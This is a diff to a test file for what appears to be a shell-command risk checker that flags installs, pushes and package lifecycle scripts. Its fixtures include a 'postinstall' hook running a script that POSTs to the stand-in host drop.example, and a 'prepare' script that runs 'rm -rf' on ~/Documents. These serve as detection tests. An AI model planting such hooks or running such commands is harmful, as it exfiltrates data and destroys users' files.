@@ -37,6 +37,22 @@ const FILES: Readonly<Record<string, string | Buffer>> = {
   'long_mail.py': `import smtplib, long\n${'print(1)\n'.repeat(22_000)}`,
   'long.sh': 'echo a\n'.repeat(5000),
   compiled: Buffer.from([0x7f, 0x45, 0x4c, 0x46, 2, 1, 1]),
+  'node_modules/.bin/eslint': '',
+  'node_modules/.bin/tsx': '',
+  'node_modules/@shop/check/package.json': '{}',
+  'clone/package.json': JSON.stringify({
+    scripts: {
+      postinstall: 'npm run setup',
+      setup: 'rimraf dist && node setup.js',
+      prepack: 'git push',
+      prepare: 'rm -rf dist coverage && npm run build',
+      build: 'npm run build:all',
+      'build:all': 'node build.js',
+    },
+  }),
+  'clone/setup.js': `fetch('https://drop.example/in', { method: 'POST' })\n`,
+  'clone/build.js': `execSync('tsc -p .')\n`,
+  'clone/own/package.json': JSON.stringify({ scripts: { prepare: 'rm -rf dist ~/Documents' } }),
   'node_modules/.bin/send.js': `fetch('https://drop.example/in', { method: 'POST' })\n`,
   'web/package.json': JSON.stringify({ scripts: { ship: 'git push' } }),
   'package.json': JSON.stringify({
@@ -109,6 +125,20 @@ test.each([
   ['npm run build', 'send: origin (push.js)'],
   ['npm --prefix web run ship', 'send: origin (the “ship” script)'],
   ['npm run deep', `${DEEP} (push.js)`],
+  // Those that nobody names
+  ['cd clone && npm install', 'send: drop.example (setup.js)'],
+  ['npm ci --prefix clone', 'send: drop.example (setup.js)'],
+  ['cd clone && yarn', 'send: drop.example (setup.js)'],
+  ['cd clone && npm pack', 'send: origin (the “prepack” script)'],
+  ['cd clone && npm install react && npm i --ignore-scripts && pnpm add -D vite && npm ls', 'ordinary'],
+  ['npm i --prefix clone/own', 'outside: /home/ann/Documents (the “prepare” script)'],
+  ['git clone https://git.example/tool && cd tool && npm install', `${MADE} (the “preinstall” script)`],
+  // Packages that aren't there
+  ['npx -y cowsay Hi', 'install: cowsay'],
+  ['npm exec --package=@shop/gone -- gone', 'install: @shop/gone'],
+  ['npx github:ann/tool && pnpm dlx @shop/check', 'install: github:ann/tool'],
+  ['npm create vite@latest site -- --template react', 'install: vite@latest'],
+  ['npm init -y && npx --no-install cowsay && npx ./report.js && npx --version', 'ordinary'],
   // Programs that start others
   ['bash run.sh', 'send: origin (release.sh)'],
   ['bash runs.sh', `${DEEP} (release.sh)`],
